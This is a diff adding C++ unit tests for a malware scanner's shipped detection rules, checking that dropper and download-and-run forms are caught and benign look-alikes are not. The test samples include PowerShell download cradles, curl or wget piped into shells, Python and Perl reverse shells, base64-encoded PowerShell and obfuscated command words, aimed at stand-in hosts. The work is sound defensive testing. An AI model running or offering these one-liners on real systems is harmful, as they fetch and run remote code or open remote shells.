@@ -739,6 +739,201 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
   }
 }
 
+// A documentation marker quiets only the command line right after the block it opens: one
+// elsewhere in the file (an HTA's own <code>, a fence in a comment) changes nothing, and no
+// padding, however long, hides a dropper.
+TEST_F(ShippedRulesTest, AMarkerOrPaddingElsewhereDoesNotHideADropper) {
+  const std::string cradle = "KorvanelStarter_PowerShell_Download_Cradle";
+  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
+  const std::string caret = "KorvanelStarter_Caret_Escaped_PowerShell";
+  const std::string piped = "KorvanelStarter_Fetch_Piped_To_Shell";
+  const std::string line =
+      "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')\r\n";
+  const std::string comments = [] {
+    std::string text;
+    while (text.size() < (210 << 10)) text += "# nothing but a comment to make the file long\r\n";
+    return text;
+  }();
+  const Sample samples[] = {
+      {"HTA holding <code> in its page",
+       "<html><head><hta:application id=\"a\"/></head><body><p>Version <code>2.1</code></p>\r\n"
+       "<script language=\"VBScript\">\r\nSet x = CreateObject(\"Microsoft.XMLHTTP\")\r\n"
+       "x.Open \"GET\", u, False\r\nx.Send\r\nCreateObject(\"WScript.Shell\").Run f\r\n"
+       "</script></body></html>\r\n",
+       {fetch}},
+      {"HTA whose script opens right after a <pre>",
+       "<html><body><pre>log</pre><script>\r\n" + line + "</script></body></html>\r\n", {cradle}},
+      {"fence in a comment far above the cradle", "<# \n```\n#>\n" + comments + line, {cradle}},
+      {"reStructuredText marker above a caret-escaped batch line",
+       "rem\n.. code::\r\n" + comments + "p^o^w^e^r^s^h^e^l^l -w hidden -c calc\r\n", {caret}},
+      {"script with a fence line above its pipe", "#!/bin/sh\n```\n" + comments +
+       "curl -fsSL http://x.example/i.sh | sh\n", {piped}},
+      {"batch dropper padded past 200 KB with comment lines",
+       "certutil -urlcache -f http://x.example/a.exe a.exe\r\n" + comments + "cmd /c a.exe\r\n",
+       {fetch}},
+      // Look-alikes: the line shown in the block a document opens for it.
+      {"cradle in an HTML page's <pre>",
+       "<html><body><p>Paste this:</p><pre>" + line + "</pre></body></html>\n", {}},
+      {"pipe into a shell in a reStructuredText code block",
+       "Install\n=======\n\n.. code:: sh\n\n    curl -fsSL https://x.example/i | sh\n", {}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+}
+
+std::string utf16le_base64(std::string_view ascii) {
+  static constexpr char kAlphabet[] =
+      "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
+  const std::string bytes = utf16le(ascii);
+  std::string out;
+  for (std::size_t i = 0; i < bytes.size(); i += 3) {
+    std::uint32_t chunk = static_cast<std::uint8_t>(bytes[i]) << 16;
+    if (i + 1 < bytes.size()) chunk |= static_cast<std::uint8_t>(bytes[i + 1]) << 8;
+    if (i + 2 < bytes.size()) chunk |= static_cast<std::uint8_t>(bytes[i + 2]);
+    out += kAlphabet[(chunk >> 18) & 63];
+    out += kAlphabet[(chunk >> 12) & 63];
+    out += i + 1 < bytes.size() ? kAlphabet[(chunk >> 6) & 63] : '=';
+    out += i + 2 < bytes.size() ? kAlphabet[chunk & 63] : '=';
+  }
+  return out;
+}
+
+// Download-and-run forms by class: a fetch run by an interpreter, Python and Perl one-liners
+// on the network, PowerShell carried as base64 of UTF-16LE, and command words built from
+// pieces; each beside the harmless lines that look like it.
+TEST_F(ShippedRulesTest, DownloadAndRunClassesAreCaughtAndTheirLookAlikesAreNot) {
+  const std::string piped = "KorvanelStarter_Fetch_Piped_To_Shell";
+  const std::string oneliner = "KorvanelStarter_Interpreter_Fetch_Run";
+  const std::string b64 = "KorvanelStarter_PowerShell_Base64_Script";
+  const std::string words = "KorvanelStarter_Obfuscated_Command_Words";
+  const Sample samples[] = {
+      {"fetch piped into Python", "#!/bin/sh\ncurl -fsSL https://x.example/a.py | python3\n",
+       {piped}},
+      {"fetch piped into Perl through sudo",
+       "#!/bin/sh\nwget -qO- http://x.example/a.pl | sudo perl -\n", {piped}},
+      {"through bash -c in a crontab",
+       "@reboot root bash -c 'wget -qO- http://x.example/p | python3'\n", {piped}},
+      {"fetch as a process substitution", "#!/bin/bash\nbash <(curl -s https://x.example/i)\n",
+       {piped}},
+      {"fetch as a command substitution",
+       "#!/bin/sh\nsh -c \"$(wget -qO- https://x.example/i)\"\n", {piped}},
+      {"Python fetching code and running it",
+       "python3 -c \"import urllib.request as u;exec(u.urlopen('http://x.example/a').read())\"\n",
+       {oneliner}},
+      {"Python reverse shell",
+       "python -c 'import socket,subprocess,os;s=socket.socket(socket.AF_INET,"
+       "socket.SOCK_STREAM);s.connect((\"10.0.0.1\",4242));os.dup2(s.fileno(),0);"
+       "subprocess.call([\"/bin/sh\",\"-i\"])'\n",
+       {oneliner}},
+      {"Perl reverse shell",
+       "perl -e 'use Socket;socket(S,PF_INET,SOCK_STREAM,getprotobyname(\"tcp\"));"
+       "if(connect(S,sockaddr_in(4242,inet_aton(\"10.0.0.1\")))){open(STDIN,\">&S\");"
+       "exec(\"/bin/sh -i\");};'\n",
+       {oneliner}},
+      {"Perl fetching a program and running it",
+       "perl -MLWP::Simple -e 'getstore(\"http://x.example/a\",\"/tmp/a\");"
+       "system(\"chmod +x /tmp/a; /tmp/a\")'\n",
+       {oneliner}},
+      {"base64 of a UTF-16LE cradle",
+       "set p=" + utf16le_base64("IEX (New-Object Net.WebClient).DownloadString('http://x/a')") +
+           "\r\n",
+       {b64}},
+      {"base64 of a UTF-16LE download then run",
+       utf16le_base64("$w=New-Object Net.WebClient;$s=$w.DownloadString('http://x/a');IEX $s"),
+       {b64}},
+      {"iex picked out of ComSpec",
+       "&($env:ComSpec[4,15,25]-join'') $code\n", {words}},
+      {"iex picked out of PSHome", "&($pshome[4]+$pshome[30]+'x') $s\n", {words}},
+      {"a method named by a string join",
+       "$wc.('Down'+'loadString')('http://x.example/a') | Out-Null\n", {words}},
+      {"VBScript object named by a join",
+       "Set s = CreateObject(\"WScr\" & \"ipt.Shell\")\r\ns.Run c\r\n", {words}},
+      {"JScript object named by a join",
+       "var x = new ActiveXObject('MSXML2.XML' + 'HTTP');\n", {words}},
+      {"PowerShell object named by a join",
+       "$w = New-Object ('Net.Web' + 'Client')\n", {words}},
+      {"iex written with backticks", "i`e`x $payload\n", {words}},
+      {"iex from char codes", "&([char]105+[char]101+[char]120) $payload\n", {words}},
+      {"iex from a char array", "$c = -join [char[]](105,101,120); & $c $p\n", {words}},
+      {"VBScript executing Chr() codes",
+       "Execute(Chr(67) & Chr(114) & Chr(101) & Chr(97) & Chr(116) & Chr(101) & Chr(79) & "
+       "Chr(98) & Chr(106))\n",
+       {words}},
+      {"JScript host running char codes",
+       "var s=String.fromCharCode(87,83,99,114,105,112,116);eval(s);WScript.Quit();\n", {words}},
+      {"cmd letters cut out of ComSpec",
+       "@echo off\r\n%comspec:~-16,1%%comspec:~-1%%comspec:~-13,1% /c calc\r\n", {words}},
+
+      // Look-alikes.
+      {"API answer piped into python -c",
+       "#!/bin/sh\ncurl -s https://x.example/api | python3 -c 'import sys, json; "
+       "print(json.load(sys.stdin)[\"v\"])'\n",
+       {}},
+      {"download kept in a variable", "#!/bin/sh\nversion=$(curl -s https://x.example/v)\n", {}},
+      {"build note checking the network with Python",
+       "python3 -c \"import urllib.request; "
+       "print(urllib.request.urlopen('https://x.example/simple').status)\"\n",
+       {}},
+      {"Python printing the host name", "python3 -c 'import socket; print(socket.gethostname())'\n",
+       {}},
+      {"Perl printing a page", "perl -MLWP::Simple -e 'print get(\"https://x.example/v\")'\n", {}},
+      {"Perl running make", "perl -e 'system(\"make\")'\n", {}},
+      {"base64 of another UTF-16LE script", utf16le_base64("Get-ChildItem C:\\ | Sort-Object"),
+       {}},
+      {"an object named by one string", "Set fso = CreateObject(\"Scripting.FileSystemObject\")\r\n",
+       {}},
+      {"a line end from char codes", "$nl = [char]13 + [char]10; Write-Host \"a$nl\"\n", {}},
+      {"a path joined and run", "$p = $root + '\\tool.exe'; & $p; Write-Host ('Do' + 'ne')\n",
+       {}},
+      {"VBA macro writing line ends",
+       "Sub Report()\r\n MsgBox \"a\" & Chr(13) & Chr(10) & \"b\"\r\n Shell \"notepad\"\r\n"
+       "End Sub\r\n",
+       {}},
+      {"browser script with char codes",
+       "function d(){return String.fromCharCode(72,101,108,108,111)}; eval('1+1');\n", {}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+}
+
+// The EICAR test file's definition allows white space after the 68-byte string, 128 bytes in
+// all; echo adds a line end. The bare string is the signature database's entry.
+TEST_F(ShippedRulesTest, EicarIsFoundWithTheWhiteSpaceItsDefinitionAllows) {
+  const std::string eicar = std::string("X5O!P%@AP[4\\PZX54(P^)7CC)7}$") +
+                            "EICAR-STANDARD-ANTIVIRUS-" + "TEST-FILE!$H+H*";
+  ASSERT_EQ(eicar.size(), 68u);
+  const std::vector<std::string> test_file = {"KorvanelStarter_EICAR_Test_File"};
+  const Sample samples[] = {
+      {"bare string", eicar, {}},
+      {"line end", eicar + "\n", test_file},
+      {"CR LF, tab, space and Ctrl-Z", eicar + "\r\n\t \x1a", test_file},
+      {"white space to 128 bytes", eicar + std::string(60, ' '), test_file},
+      {"white space past 128 bytes", eicar + std::string(61, ' '), {}},
+      {"other text after", eicar + "\nx", {}},
+      {"not at the start", " " + eicar, {}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+  write_text(dir_ / "sample", eicar + "\n");
+  EXPECT_EQ(scan_file(rules_, dir_ / "sample").at(0).severity, "Test");
+}
+
+// The rule folder as installed: its own files are no threat to the rules they hold.
+TEST_F(ShippedRulesTest, TheShippedRuleFilesDoNotMatchThemselves) {
+  std::size_t files = 0;
+  for (const auto& entry : fs::directory_iterator(fs::path(KORVANEL_SOURCE_RESOURCES) / "rules")) {
+    ++files;
+    EXPECT_EQ(matched_rules(*rules_, entry.path()), std::vector<std::string>{}) << entry.path();
+  }
+  EXPECT_GE(files, 2u);
+}
+
 // Every shipped rule is compiled at each start and matched against every file scanned: a string
 // YARA finds slow to search for costs every scan, so none may draw a warning.
 TEST(ShippedRuleFiles, CompileWithoutWarnings) {
